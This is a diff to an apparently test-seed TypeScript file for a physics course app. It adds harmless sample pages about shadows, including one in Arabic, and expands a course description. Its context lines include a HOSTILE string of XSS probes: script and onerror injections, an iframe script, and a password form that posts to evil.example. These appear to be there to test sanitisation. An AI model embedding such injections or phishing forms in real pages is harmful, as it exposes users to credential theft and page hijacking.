@@ -37,6 +37,15 @@ const HOSTILE = `<script>document.title = 'taken'</script><img src="x" onerror="
 <form action="https://evil.example"><input name="password" placeholder="Your password"></form>
 <iframe srcdoc="<script>top.document.title = 'taken'</script>"></iframe>`;
 
+/** With a table of contents, a formula, a drawing and colours of its own. */
+const SHADOWS = `<style>:root { --shade: #dfe8ea } body { background: var(--shade) }</style>
+<h1>Shadows</h1><ol><li><a href="#length">How long they are</a></li><li><a href="#moon">The moon's</a></li></ol>
+${'<p>Each thing that light does not go through has one.</p>'.repeat(40)}
+<h2 id="length">How long they are</h2><p>The height is <math><mfrac><mi>s</mi><mn>2</mn></mfrac></math>, half of it.</p>
+<svg viewBox="0 0 200 80" width="200"><a href="https://light.example/stick"><rect width="200" height="80" fill="#0b5c6b"/>
+<text x="20" y="45" fill="white">A stick and its shadow</text></a></svg>
+${'<p>It changes through the day.</p>'.repeat(20)}<h2 id="moon">The moon's</h2><p>It falls on the sea.</p>`;
+
 const LIGHT: Sample[] = [
   {
     name: 'How light travels',
@@ -73,6 +82,8 @@ const LIGHT: Sample[] = [
         page: '<h1>Paints</h1><img src="../pictures/5.svg" alt="A box of paints"><p>Blue and yellow make green.</p>',
       },
       { name: 'The eye', message: 'This lecture opens next week.' },
+      { name: 'Shadows', page: SHADOWS },
+      { name: 'الظل', page: '<h1>الظل</h1><p>لكل جسم ظل. طوله 2 متر (Light).</p>' },
     ],
   },
   { name: 'Telescopes' },
@@ -94,7 +105,7 @@ export const courses: Course[] = [
     code: 'phy-8',
     type: 'progressive',
     discussion: 'enable',
-    description: `<p>Where <b>light</b> comes from and what it does. See <a href="https://light.example">the museum</a>.</p>${HOSTILE}`,
+    description: `<p>Where <b>light</b> comes from and what it does. See <a href="https://light.example">the museum</a>, and <a href="lists/experiments">what we shall try</a>.</p>${HOSTILE}`,
     topics: plant(LIGHT, 1100),
   },
   {
